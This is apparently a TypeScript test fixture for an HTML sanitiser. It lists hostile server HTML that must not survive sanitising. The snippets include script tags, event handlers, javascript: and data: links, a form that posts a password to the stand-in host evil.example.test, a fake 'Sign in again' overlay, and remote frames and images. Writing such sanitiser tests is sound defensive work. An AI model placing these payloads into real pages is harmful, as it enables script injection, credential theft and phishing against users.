/**
 * Server HTML that tries to change the app: each case names what must not survive sanitising. Shared by the
 * sanitiser's unit test and the browser test of the agreement page.
 */
export const OTHER_HOST = 'http://evil.example.test';

export const HOSTILE_HTML: ReadonlyArray<[what: string, html: string]> = [
  ['a script', '<p>a</p><script>window.__pwned = 1</script>'],
  [
    'an event handler',
    `<img src="/x.png" onerror="window.__pwned = 2"><p onclick="window.__pwned = 3">b</p>`,
  ],
  [
    'a form that sends what is typed elsewhere',
    `<form action="${OTHER_HOST}/steal" method="post"><input name="password" value=""><button>Send</button></form>`,
  ],
  ['a style element', '<style>body, * { display: none !important }</style><p>c</p>'],
  [
    'a fixed layer',
    '<div style="position: fixed; inset: 0; z-index: 99999; background: #fff" data-fake="1">Sign in again</div>',
  ],
  ['a class of the app', '<div class="adm-mask adm-popup" id="root">d</div>'],
  ['a remote picture', `<img src="${OTHER_HOST}/pixel.png" alt="p">`],
  ['a remote srcset', `<img src="/ok.png" srcset="${OTHER_HOST}/a.png 1x, ${OTHER_HOST}/b.png 2x">`],
  ['a video poster', `<video poster="${OTHER_HOST}/poster.png" src="${OTHER_HOST}/v.mp4"></video>`],
  ['a frame', `<iframe src="${OTHER_HOST}/frame"></iframe>`],
  ['a base address', `<base href="${OTHER_HOST}/"><a href="page">e</a>`],
  ['a refresh', `<meta http-equiv="refresh" content="0;url=${OTHER_HOST}/">`],
  ['a link that moves the app', `<a href="${OTHER_HOST}/" target="_top">f</a>`],
  ['a javascript link', '<a href="javascript:window.__pwned = 4">g</a>'],
  ['a data link', '<a href="data:text/html,<script>alert(1)</script>">h</a>'],
  ['an svg with a remote image', `<svg><image href="${OTHER_HOST}/s.png"></image></svg>`],
  ['a stylesheet link', `<link rel="stylesheet" href="${OTHER_HOST}/x.css">`],
];
